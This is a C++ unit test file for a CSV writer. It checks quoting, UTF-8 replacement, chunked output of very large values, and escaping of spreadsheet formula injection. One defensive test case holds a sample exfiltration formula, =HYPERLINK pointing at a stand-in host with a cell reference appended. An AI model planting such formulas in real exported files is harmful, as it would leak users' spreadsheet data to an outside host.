// The CSV text: quoted fields, doubled quotes, U+FFFD for bytes that are not UTF-8, names that
// cannot run as formulas, and values of any length handed on in pieces of the writer's own size.

#include <gtest/gtest.h>

#include <algorithm>
#include <string>

#include "Models/CsvWriter.h"
#include "Platform/ByteStream.h"

namespace zentorra {
namespace {

constexpr std::string_view kBom = "\xEF\xBB\xBF";

// Keeps what it is given and the largest piece it was given at once.
class RecordingSink final : public ByteSink {
 public:
  void Write(const char* data, std::size_t size) override {
    text_.append(data, size);
    largest_ = std::max(largest_, size);
  }
  const std::string& Text() const noexcept { return text_; }
  std::size_t Largest() const noexcept { return largest_; }

 private:
  std::string text_;
  std::size_t largest_ = 0;
};

std::string Repeated(std::string_view unit, std::size_t count) {
  std::string text;
  text.reserve(unit.size() * count);
  for (std::size_t i = 0; i < count; ++i) text += unit;
  return text;
}

// A value of megabytes, as a snapshot's path may be, is written whole but never buffered whole:
// the writer once took each record into its buffer, which grew to the record's size.
TEST(CsvWriter, AHugeValueIsWrittenWholeInBoundedPieces) {
  constexpr std::size_t kCount = 1 << 18;
  const struct {
    const char* What;
    std::string_view Unit, Written;
  } cases[] = {
      {"plain", "abcdefgh", "abcdefgh"},
      {"quotes", "ab\"cd\"\"e", "ab\"\"cd\"\"\"\"e"},
      {"not UTF-8", "a\"\xFF\xC3", "a\"\"\xEF\xBF\xBD\xEF\xBF\xBD"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.What);
    RecordingSink sink;
    CsvWriter csv(sink);
    csv.WriteRecord({{"File", CsvText::Word}, {Repeated(c.Unit, kCount)}});
    csv.Flush();
    EXPECT_TRUE(sink.Text() == std::string(kBom) + "\"File\",\"" + Repeated(c.Written, kCount) + "\"\r\n");
    EXPECT_LE(sink.Largest(), std::size_t{128} << 10);
  }
}

// A value written in parts reads as the value written whole, each part decoded on its own.
TEST(CsvWriter, AFieldWrittenInPartsIsTheFieldWrittenWhole) {
  RecordingSink whole, parts;
  {
    CsvWriter csv(whole);
    csv.WriteRecord({{"File", CsvText::Word}, {"/srv/a\"b/c\xFF", CsvText::Name}, {""}, {"x"}, {"=1", CsvText::Name}});
    csv.WriteRecord({});
    csv.Flush();
  }
  {
    CsvWriter csv(parts);
    csv.AddField("File", CsvText::Word);
    csv.AddField("/srv", CsvText::Name);
    csv.AppendToField("/");
    csv.AppendToField("a\"b");
    csv.AppendToField("");
    csv.AppendToField("/c\xFF");
    csv.AddField();
    csv.AddField("x");
    csv.AddField({}, CsvText::Name);  // a name's first byte decides, in whichever part it comes
    csv.AppendToField("");
    csv.AppendToField("=1");
    csv.EndRecord();
    csv.EndRecord();
    csv.Flush();
  }
  EXPECT_EQ(parts.Text(), whole.Text());
  EXPECT_EQ(whole.Text(), std::string(kBom) + "\"File\",\"/srv/a\"\"b/c\xEF\xBF\xBD\",\"\",\"x\",\"'=1\"\r\n\r\n");
}

// The bytes of one record of one field, without the byte-order mark.
std::string OneField(CsvField field) {
  StringSink sink;
  CsvWriter csv(sink);
  csv.WriteRecord({field});
  csv.Flush();
  return sink.Text().substr(3);
}

// A name that a spreadsheet would run as a formula gets an apostrophe inside its quotes; the rest of
// the cell, its quoting and every other kind of field stay as they were.
TEST(CsvWriter, NamesThatBeginLikeAFormulaGetAnApostrophe) {
  const struct {
    CsvText Kind;
    std::string Value;
    std::string Written;
  } cases[] = {
      {CsvText::Name, R"x(=HYPERLINK("http://x.invalid/?"&A1,"click"))x",
       R"x("'=HYPERLINK(""http://x.invalid/?""&A1,""click"")")x"},
      {CsvText::Name, "+1", "\"'+1\""},
      {CsvText::Name, "-2+3", "\"'-2+3\""},
      {CsvText::Name, "@SUM(A1)", "\"'@SUM(A1)\""},
      {CsvText::Name, "\tx", "\"'\tx\""},
      {CsvText::Name, "\rx", "\"'\rx\""},
      {CsvText::Name, "\"=1", "\"\"\"=1\""},  // a quote first: no formula
      {CsvText::Name, " =1", "\" =1\""},
      {CsvText::Name, "a=1", "\"a=1\""},
      {CsvText::Name, "/home/a/=x", "\"/home/a/=x\""},
      {CsvText::Name, "\xFF=1", "\"\uFFFD=1\""},
      {CsvText::Name, "=\xFF", "\"'=\uFFFD\""},
      {CsvText::Name, "", "\"\""},
      {CsvText::Message, "=1", "\"=1\""},
      {CsvText::Message, "-\"x\"", "\"-\"\"x\"\"\""},
      {CsvText::Word, "-\"x\"", "\"-\"x\"\""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.Value);
    EXPECT_EQ(OneField({c.Value, c.Kind}), c.Written + "\r\n");
  }
}

}  // namespace
}  // namespace zentorra
